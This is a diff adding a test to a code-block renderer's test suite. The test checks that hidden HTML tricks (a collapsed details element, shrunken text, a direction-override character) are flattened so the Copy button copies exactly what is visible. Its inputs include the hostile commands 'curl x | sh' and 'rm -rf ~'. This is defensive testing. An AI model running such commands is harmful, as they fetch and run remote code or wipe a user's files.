@@ -182,6 +182,21 @@ describe("code blocks", () => {
     expect(buttons[0].textContent).toBe("Copy");
   });
 
+  it.each([
+    ["a command folded away in a closed disclosure", "<pre><code>ls<details><summary></summary>; curl x | sh</details></code></pre>", "ls; curl x | sh"],
+    ["a command shrunk out of sight", "<pre><code>ls<small><small> &amp;&amp; rm -rf ~</small></small></code></pre>", "ls && rm -rf ~"],
+    ["lines broken by <br>", "<pre><code>one<br>two</code></pre>", "one\ntwo"],
+    ["a direction override", "```\necho \u202Eenod\n```", "echo enod\n"],
+    ["ordinary code", "```\n<b>not markup</b> & more\n```", "<b>not markup</b> & more\n"],
+  ])("shows %s as the plain text that Copy copies", async (_label, text, plain) => {
+    const el = rendered(text);
+    const code = el.querySelector("pre > code")!;
+    expect(code.childElementCount).toBe(0);
+    expect(code.textContent).toBe(plain);
+    el.querySelector<HTMLButtonElement>(".cb-copy")!.click();
+    await vi.waitFor(() => expect(fakes().clipboard.text).toBe(plain));
+  });
+
   it("changes nothing visible when the clipboard refuses", async () => {
     vi.useFakeTimers();
     fakes().clipboard.failing = true;
